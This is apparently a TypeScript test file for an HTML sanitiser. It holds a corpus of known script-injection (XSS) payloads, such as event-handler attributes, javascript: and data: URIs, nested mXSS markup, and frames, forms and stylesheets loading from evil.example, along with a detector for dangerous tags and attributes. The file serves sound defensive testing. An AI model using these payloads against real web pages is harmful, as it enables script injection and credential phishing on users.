import { sanitizeOutsideHtml } from './sanitize-html';

/** Well-known script-injection payloads; none may leave anything that can run. */
export const INJECTION_CORPUS: readonly string[] = [
  '<script>window.__pwned = 1</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror="window.__pwned=1">',
  '<img src="javascript:window.__pwned=1">',
  '<svg onload="window.__pwned=1"></svg>',
  '<svg><script>window.__pwned=1</script></svg>',
  '<body onload="window.__pwned=1">',
  '<a href="javascript:window.__pwned=1">x</a>',
  '<a href="JaVaScRiPt:window.__pwned=1">x</a>',
  '<a href="java\tscript:window.__pwned=1">x</a>',
  '<a href=" &#14; javascript:window.__pwned=1">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<frameset><frame src="https://evil.example"></frameset>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<form action="https://evil.example"><input name="pin"><button>Go</button></form>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<div onclick="window.__pwned=1" onmouseover="window.__pwned=1">x</div>',
  '<details open ontoggle="window.__pwned=1">',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<style>@import "https://evil.example/x.css";</style>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<input autofocus onfocus="window.__pwned=1">',
  '<video><source onerror="window.__pwned=1"></video>',
  '<a href="#" xlink:href="javascript:alert(1)">x</a>',
  '"><img src=x onerror=alert(1)>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
];

function parse(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = html;
  return host;
}

/** Everything in the cleaned markup that could run script or leave the page. */
export function dangerousParts(host: Element): string[] {
  const found: string[] = [];
  for (const el of Array.from(host.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    if (
      /^(script|style|iframe|frame|frameset|object|embed|form|input|button|base|meta|link)$/.test(
        tag,
      )
    ) {
      found.push(`<${tag}>`);
    }
    for (const attr of Array.from(el.attributes)) {
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
      if (attr.name.startsWith('on')) found.push(`${tag}@${attr.name}`);
      if (/^(javascript|data|vbscript):/.test(value)) found.push(`${tag}@${attr.name}=${value}`);
      if (attr.name === 'srcdoc' || attr.name === 'formaction') found.push(`${tag}@${attr.name}`);
    }
  }
  return found;
}

describe('sanitizeOutsideHtml', () => {
  it.each(INJECTION_CORPUS.map((p) => [p]))('neutralises %s', (payload) => {
    expect(dangerousParts(parse(sanitizeOutsideHtml(payload)))).toEqual([]);
  });

  it('keeps the label classes, links and accessibility attributes', () => {
    const html =
      '<p id="intro" role="note" aria-label="Intro" class="zan-section zan-phone zan-abbr ' +
      'zan-special-char zan-tnc-i zan-utdmp-tnc zan-mobileNo zan-areaCode">3.2</p>' +
      '<a href="https://www.example.com/x?a=1&amp;b=2" target="_blank">web</a>' +
      '<a href="durezirudiz://openpage/settings">app</a><a href="tel:12345678">call</a>';
    const host = parse(sanitizeOutsideHtml(html));
    const p = host.querySelector('p')!;
    expect(p.className).toBe(
      'zan-section zan-phone zan-abbr zan-special-char zan-tnc-i zan-utdmp-tnc zan-mobileNo zan-areaCode',
    );
    expect([p.id, p.getAttribute('role'), p.getAttribute('aria-label')]).toEqual([
      'intro',
      'note',
      'Intro',
    ]);
    const links = Array.from(host.querySelectorAll('a'));
    expect(links.map((a) => a.getAttribute('href'))).toEqual([
      'https://www.example.com/x?a=1&b=2',
      'durezirudiz://openpage/settings',
      'tel:12345678',
    ]);
    expect(links[0].getAttribute('target')).toBe('_blank');
  });

  it('gives the empty text for nothing', () => {
    expect(sanitizeOutsideHtml(null)).toBe('');
    expect(sanitizeOutsideHtml(undefined)).toBe('');
    expect(sanitizeOutsideHtml('')).toBe('');
  });
});
